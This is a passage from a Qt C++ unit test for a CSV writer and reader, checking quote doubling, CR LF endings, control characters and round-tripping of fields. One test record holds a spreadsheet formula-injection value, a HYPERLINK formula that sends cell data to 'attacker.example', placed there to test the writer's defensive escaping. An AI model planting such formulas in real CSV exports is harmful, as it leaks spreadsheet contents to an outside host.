        // Wherever a quote stands in a field, it is doubled.
        QTest::newRow("quotes anywhere")
            << QStringList{"abcdefg\"", "\"bcdefgh", "ab\"defgh", "abcdefghi\"jk"} << ","
            << QByteArray("\"abcdefg\"\"\",\"\"\"bcdefgh\",\"ab\"\"defgh\",\"abcdefghi\"\"jk\"\r\n");
    }
    void writer() {
        QFETCH(QStringList, fields);
        QFETCH(QString, delimiter);
        QFETCH(QByteArray, bytes);
        CsvWriter w(delimiter.front());
        w.record(fields);
        // take() returns everything written so far, starting with the UTF-8 mark EF BB BF, and
        // every record ends in CR LF.
        QCOMPARE(w.take(), "\xEF\xBB\xBF" + bytes);
    }

    // Whatever a field holds comes back from the writer through the reader, with either delimiter,
    // but for control characters, written as spaces.
    void writtenRecordsReadBack_data() {
        QTest::addColumn<QString>("delimiter");
        QTest::newRow("comma") << ",";
        QTest::newRow("semicolon") << ";";
        QTest::newRow("tab") << "\t";
    }
    void writtenRecordsReadBack() {
        QFETCH(QString, delimiter);
        // Decoding all 256 byte values as Windows-1252 gives one string holding every ASCII
        // control, the quote, CR, LF, each delimiter and the C1 range.
        QByteArray all(256, Qt::Uninitialized);
        for (int b = 0; b < 256; ++b)
            all[b] = char(b);
        const QString every = textcodec::decodeWindows1252(all);
        // The second field replaces each quote with CR. The records also cover a lone empty field,
        // two empty fields, a long field whose break is followed by C1 controls, formulas, leading
        // apostrophes and numbers that start with + or -.
        const std::vector<QStringList> records = {
            {"Name", "Details"},
            {every, QString(every).replace(u'"', u'\r')},
            {" lead", "trail ", "\r\n", "\r", "\n", "\"", ",;\t", QString(QChar(0)), ""},
            {""},
            {"", ""},
            {QString(4000, u'x') + "\r\n" + QString("\u0080\u009F")},
            {"=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")", "'=1", "''@", "'", "''", "-Anna-",
             "+1 555 0100", "'-5", "'-x", QString("-") + QChar(1) + "x", QString("+1") + QChar(0x85) + "5"},
        };
        CsvWriter w(delimiter.front(), 1);
        for (const QStringList& r : records)
            w.record(r);
        // The output is read back with the same delimiter given, so guessing cannot pick a
        // different one.
        const CsvText text = readCsvRecords(w.take(), delimiter.front());
        QCOMPARE(render(text.problems), QString());
        QCOMPARE(text.records.size(), records.size());
        // The writer turns controls into spaces and the reader removes the apostrophe the writer
        // added, so each field should return as its original text with only withControlsAsSpaces
        // applied.
        for (std::size_t i = 0; i < records.size(); ++i) {
            QStringList shown;
            for (const QString& f : records[i])
                shown << withControlsAsSpaces(f);
            QCOMPARE(text.records[i].fields, shown);
        }
    }
};

// QTEST_GUILESS_MAIN runs the tests under a QCoreApplication. The moc include is needed because
// the Q_OBJECT class is declared in this .cpp file.
QTEST_GUILESS_MAIN(TestCsvSyntax)
#include "tst_csvsyntax.moc"
